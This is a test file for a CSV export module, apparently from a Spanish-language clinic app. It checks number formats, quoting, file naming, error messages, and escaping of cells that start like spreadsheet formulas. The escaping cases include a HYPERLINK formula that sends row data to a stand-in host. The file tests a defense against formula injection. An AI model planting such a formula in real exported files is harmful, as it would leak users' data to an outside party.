// CSV export in the real page: the bytes of the file the save dialog pointed at, in both
// number formats, and what the user is told when there is nothing to save or it fails.
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { describe, expect, it } from 'vitest';
import { abrirApp, dialogosDePrueba, type AppDePrueba } from '../../../../test/app';
import type { ColumnaCSV, FilaCSV } from './export';

const COLUMNAS: ColumnaCSV[] = [
  { key: 'nombre', label: 'Nombre' },
  { key: 'peso', label: 'Peso; kg', num: true },
  { key: 'nota', label: 'Nota' },
];
const FILAS = [
  { nombre: 'Ana', peso: 72.5, nota: 'dice "hola"\nchau' },
  { nombre: 'Gil, Juan', peso: 1234.5, nota: 'a;b' },
  { nombre: 'Beto', peso: null, nota: null },
  { nombre: 'Caro', peso: '', nota: 'x' },
  { nombre: 'Dora', peso: 0 },
];

function avisos(app: AppDePrueba, tipo: 'exito' | 'error'): Promise<string[]> {
  return app.page.evaluate(
    (t) => [...document.querySelectorAll(`#avisos .aviso-${t} .aviso-texto`)].map((e) => e.textContent ?? ''),
    tipo,
  );
}

async function exportar(app: AppDePrueba, formato: string, nombre: string, filas: unknown[] = FILAS): Promise<void> {
  await app.page.evaluate(
    async (f, n, c, r) => {
      window.App.state.config = { ...(await window.api.config.obtener()), formato_numero: f };
      await window.Export.exportarCSV(n, c, r as FilaCSV[]);
    },
    formato,
    nombre,
    COLUMNAS,
    filas,
  );
}

describe('Export', () => {
  it('writes the bytes spreadsheets of each country read, and names the file with the date', async () => {
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'brenvia-csv-'));
    const coma = path.join(dir, 'coma.csv');
    const punto = path.join(dir, 'punto.csv');
    const app = await abrirApp({ dialogos: dialogosDePrueba(coma, punto, null, path.join(dir, 'falta', 'x.csv')) });
    await app.listo();
    try {
      await exportar(app, 'coma', 'pacientes.csv');
      const bytesComa = fs.readFileSync(coma);
      expect([...bytesComa.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
      expect(bytesComa.subarray(3).toString('utf8')).toBe(
        [
          'Nombre;"Peso; kg";Nota',
          'Ana;"72,5";"dice ""hola""\nchau"',
          '"Gil, Juan";"1.234,5";"a;b"',
          'Beto;;',
          'Caro;;x',
          'Dora;0;',
        ].join('\n'),
      );
      expect(await avisos(app, 'exito')).toEqual(['CSV exportado correctamente.']);

      await exportar(app, 'punto', 'caja-2026-10-01.csv');
      expect(fs.readFileSync(punto).subarray(3).toString('utf8')).toBe(
        [
          'Nombre,"Peso; kg",Nota',
          'Ana,72.5,"dice ""hola""\nchau"',
          '"Gil, Juan","1,234.5","a;b"',
          'Beto,,',
          'Caro,,x',
          'Dora,0,',
        ].join('\n'),
      );

      // Nothing to save: no dialog opens.
      await exportar(app, 'coma', 'vacio.csv', []);
      expect(app.dialogos.llamadas).toHaveLength(2);
      expect(await avisos(app, 'error')).toEqual(['No hay datos para exportar.']);

      // A cancelled dialog says nothing; a failed write says why.
      await exportar(app, 'coma', 'consultas');
      await exportar(app, 'coma', 'consultas.csv');
      // A name without an extension gets the date at its end; the shell then adds ".csv".
      expect(app.dialogos.llamadas.map((l) => (l.opciones as { nombre?: string }).nombre)).toEqual([
        'pacientes-2026-10-06.csv',
        'caja-2026-10-01.csv',
        'consultas-2026-10-06.csv',
        'consultas-2026-10-06.csv',
      ]);
      const errores = await avisos(app, 'error');
      expect(errores).toHaveLength(2);
      expect(errores[1]).toBe('No se pudo guardar el archivo: la carpeta elegida no existe.');
      expect(await avisos(app, 'exito')).toEqual(['CSV exportado correctamente.']);

      const piezas = await app.page.evaluate(() => ({
        separador: window.Export.separador(),
        celdas: ['a', 'a,b', 'a;b', 'a"b', 'a\nb', '', null, 0].map((c) => window.Export._csvCelda(c)),
        numeros: [72.5, '72.5', null, undefined, '', 0, 1234.567].map((n) => window.Export._num(n)),
        nombres: ['.csv', 'a.b.csv', 'x-2025-01-31-y.csv', 'sin'].map((n) => window.Export._nombreConFecha(n)),
      }));
      expect(piezas).toEqual({
        separador: ';',
        celdas: ['a', '"a,b"', '"a;b"', '"a""b"', '"a\nb"', '', '', '0'],
        numeros: ['72,5', '72,5', '', '', '', '0', '1.234,57'],
        nombres: ['.csv-2026-10-06', 'a.b-2026-10-06.csv', 'x-2025-01-31-y.csv', 'sin-2026-10-06'],
      });
    } finally {
      fs.rmSync(dir, { recursive: true, force: true });
    }
  });
});

describe('CSV cells a spreadsheet would run', () => {
  it('open as text when they begin like a formula, and numbers, negative ones included, stay numbers', async () => {
    const app = await abrirApp();
    await app.listo();
    const casos: Array<[string, unknown, string]> = [
      ['a formula', '=1+1', "'=1+1"],
      ['a link that sends the row away', '=HYPERLINK("https://x.example/?d="&A2;"Ver ficha")', `"'=HYPERLINK(""https://x.example/?d=""&A2;""Ver ficha"")"`],
      ['a plus sign', '+1+1', "'+1+1"],
      ['a minus sign', '-1+1', "'-1+1"],
      ['an at sign', '@SUMA(1;1)', `"'@SUMA(1;1)"`],
      ['a tab', '\t=1+1', "'\t=1+1"],
      ['a carriage return', '\r=1+1', `"'\r=1+1"`],
      ['a phone with its country code', '+54 9 11 4567-1959', "'+54 9 11 4567-1959"],
      ['a sign inside the text', 'Ana =1+1', 'Ana =1+1'],
      ['a blank before the sign', ' =1', ' =1'],
      ['a number given as a number', -1234.5, '-1234.5'],
      ['zero', 0, '0'],
    ];
    const r = await app.page.evaluate(
      (c) => ({
        celdas: c.map(([, v]) => window.Export._csvCelda(v)),
        archivo: window.Export.construirCSV(
          [{ key: 't', label: '=Título' }, { key: 'monto', label: 'Monto', num: true }, { key: 'n', label: 'N' }],
          [{ t: '-Devolución', monto: -1500.25, n: -3 }, { t: '@x', monto: '-2', n: 4 }],
        ),
      }),
      casos,
    );
    expect(Object.fromEntries(casos.map(([nombre], i) => [nombre, r.celdas[i]]))).toEqual(Object.fromEntries(casos.map(([nombre, , celda]) => [nombre, celda])));
    expect(r.archivo).toBe(['\uFEFF\'=Título;Monto;N', '\'-Devolución;"-1.500,25";-3', "'@x;-2;4"].join('\n'));
  });
});
